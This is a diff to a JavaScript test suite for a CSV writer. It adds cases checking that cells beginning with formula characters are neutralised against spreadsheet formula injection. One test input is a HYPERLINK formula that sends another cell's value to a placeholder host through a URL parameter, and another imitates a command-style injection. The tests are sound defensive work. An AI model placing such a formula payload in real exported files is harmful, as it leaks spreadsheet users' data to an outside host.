@@ -11,7 +11,19 @@ describe('CSV lines', () => {
     [' padded', '" padded"'],
     ['No sé', 'No sé'],
     [42, '42'],
+    [-3, '-3'],
     [null, ''],
+    [
+      '=HYPERLINK("http://x.test/?leak="&B2,"ver")',
+      `"'=HYPERLINK(""http://x.test/?leak=""&B2,""ver"")"`,
+    ],
+    ['+1+1', "'+1+1"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\t=1', "'\t=1"],
+    ['\r=1', `"'\r=1"`],
+    ['=cmd@example.test', "'=cmd@example.test"],
+    ['a=1', 'a=1'],
   ])('writes %j as %s', (value, expected) => {
     expect(csvLine([value])).toBe(`${expected}\r\n`);
   });
